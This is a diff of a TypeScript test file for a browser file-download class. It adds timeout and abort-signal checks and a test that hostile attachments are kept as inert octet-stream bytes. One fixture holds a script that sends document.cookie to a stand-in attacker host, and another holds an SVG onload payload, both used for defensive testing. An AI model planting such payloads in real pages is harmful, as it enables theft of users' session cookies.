@@ -1,6 +1,7 @@
 import { ErroApp } from '../../errors/erro-app';
 import { ErroTipo } from '../../errors/erro-tipo';
 import { FalhaHttp } from '../http/falha-http';
+import { esperarFalhaNoLimite, pedidoPendurado } from '../http/testing/pedido-pendurado';
 import { DownloadArquivoNavegador } from './download-arquivo-navegador';
 
 const ENDERECOS_RECUSADOS = [
@@ -11,14 +12,23 @@ const ENDERECOS_RECUSADOS = [
   '',
 ];
 
+function lerTexto(arquivo: Blob): Promise<string> {
+  return new Promise((resolve) => {
+    const leitor = new FileReader();
+    leitor.onload = () => resolve(leitor.result as string);
+    leitor.readAsText(arquivo);
+  });
+}
+
 describe('DownloadArquivoNavegador', () => {
-  const download = new DownloadArquivoNavegador();
+  const download = new DownloadArquivoNavegador(120_000);
   let buscar: ReturnType<typeof vi.fn>;
+  let criarEndereco: ReturnType<typeof vi.spyOn>;
 
   beforeEach(() => {
     buscar = vi.fn();
     vi.stubGlobal('fetch', buscar);
-    vi.spyOn(URL, 'createObjectURL').mockReturnValue('blob:http://localhost/1234');
+    criarEndereco = vi.spyOn(URL, 'createObjectURL').mockReturnValue('blob:http://localhost/1234');
   });
 
   afterEach(() => {
@@ -34,9 +44,27 @@ describe('DownloadArquivoNavegador', () => {
 
     expect(buscar).toHaveBeenCalledWith('https://imob.example.com/docs/a/laudo.pdf?v=3', {
       credentials: 'omit',
+      signal: expect.any(AbortSignal),
     });
     expect(arquivo).toEqual({ endereco: 'blob:http://localhost/1234', nome: 'laudo.pdf' });
   });
+
+  it.each([
+    ['text/html', '<script>fetch("https://mal.example/?" + document.cookie)</script>', 'anexo.html'],
+    ['image/svg+xml', '<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>', 'planta.svg'],
+  ])(
+    'keeps a hostile %s attachment as download-only bytes, never as its own type',
+    async (tipo, corpo, nome) => {
+      buscar.mockResolvedValue(new Response(corpo, { status: 200, headers: { 'Content-Type': tipo } }));
+
+      const arquivo = await download.baixar(`https://imob.example.com/docs/${nome}`, 3);
+
+      const blob = criarEndereco.mock.calls[0][0] as Blob;
+      expect(blob.type).toBe('application/octet-stream');
+      expect(await lerTexto(blob)).toBe(corpo);
+      expect(arquivo.nome).toBe(nome);
+    },
+  );
 
   it('fails with the status when the site answers outside 200-299', async () => {
     buscar.mockResolvedValue(new Response('não encontrado', { status: 404 }));
@@ -56,6 +84,17 @@ describe('DownloadArquivoNavegador', () => {
       message: FalhaHttp.TEXTO_REDE,
       status: undefined,
     });
+  });
+
+  it('fails as a network failure once the site has left the download hanging for its limit', async () => {
+    vi.useFakeTimers();
+    try {
+      buscar.mockImplementation((_url: string, init: RequestInit) => pedidoPendurado(init));
+
+      await esperarFalhaNoLimite(download.baixar('https://imob.example.com/docs/a.pdf', 1), 120_000);
+    } finally {
+      vi.useRealTimers();
+    }
   });
 
   it.each(ENDERECOS_RECUSADOS)('refuses %j without a request', async (url) => {
